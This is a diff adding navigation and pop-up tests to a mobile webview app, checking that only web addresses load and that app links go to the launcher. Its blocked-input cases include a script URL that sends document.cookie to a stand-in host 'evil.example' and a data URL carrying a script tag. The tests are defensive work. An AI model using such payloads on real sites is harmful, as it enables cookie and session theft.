@@ -469,6 +469,67 @@ describe('with the main screen state', () => {
     await close(state, view);
   });
 
+  // Which apps open what: WhatsApp and the dialler are installed, Telegram and the rest are not.
+  const installed = (url: string) => url.startsWith('https://wa.me/') || url.startsWith('tel:');
+  const LESSONS = `${SITE_ORIGIN}/velmarin/user/lessons`;
+
+  it.each([
+    ['a site page', LESSONS, [LESSONS], []],
+    ['a marker link whose app is installed', 'https://wa.me/201000000000', [], ['https://wa.me/201000000000']],
+    ['a marker link whose app is missing', 'https://t.me/velmarin', ['https://t.me/velmarin'], []],
+    ['a telephone number', 'tel:+201000000000', [], ['tel:+201000000000']],
+    ['a script address', 'javascript:alert(document.cookie)', [], []],
+    ['a script address in capitals', 'JavaScript:fetch("//evil.example/"+document.cookie)', [], []],
+    ['a data address', 'data:text/html,<script>alert(1)</script>', [], []],
+    ['a blob address', 'blob:https://ads.example/1b2c', [], []],
+    ['the blank page', 'about:blank', [], []],
+    ['a packaged file', 'file:///android_asset/index.html', [], []],
+    ['a content address', 'content://com.android.contacts/contacts', [], []],
+    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end', [], []],
+    ['an unknown scheme', 'foo:bar', [], []],
+  ])('a pop-up of %s loads only web addresses in the main view', async (_case, url, loaded, opened) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onOpenWindow', { targetUrl: url });
+    await flush();
+    expect(commands()).toEqual(loaded.map((u) => ['loadUrl', u]));
+    expect(ports.launcher.opened).toEqual(opened);
+    await close(state, view);
+  });
+
+  it.each([
+    ['a packaged file', 'file:///android_asset/index.html'],
+    ['a content address', 'content://com.android.contacts/contacts'],
+    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end'],
+    ['an unknown scheme', 'foo:bar'],
+  ])('a page navigation to %s that no app opens is not loaded by the app', async (_case, url) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 4, isTopFrame: true });
+    await flush();
+    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([false]);
+    expect(ports.launcher.asked).toEqual([url]);
+    expect(commands()).toEqual([]);
+    expect(state.currentUrl).toBe(SITE_HOME);
+    expect(state.retryCount).toBe(0);
+    await close(state, view);
+  });
+
+  it.each([
+    ['a site page', LESSONS, true, []],
+    ['the blank page', 'about:blank', true, []],
+    ['a script address', 'javascript:void(0)', true, []],
+    ['a marker link whose app is missing', 'https://t.me/velmarin', false, [['loadUrl', 'https://t.me/velmarin']]],
+  ])('a page navigation to %s keeps its outcome', async (_case, url, answer, loaded) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 5, isTopFrame: true });
+    await flush();
+    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([answer]);
+    expect(commands()).toEqual(loaded);
+    await close(state, view);
+  });
+
   it('sends an external link to its app and keeps the page', async () => {
     const { state, ports, view } = await mountState();
     const answers = await (async () => {
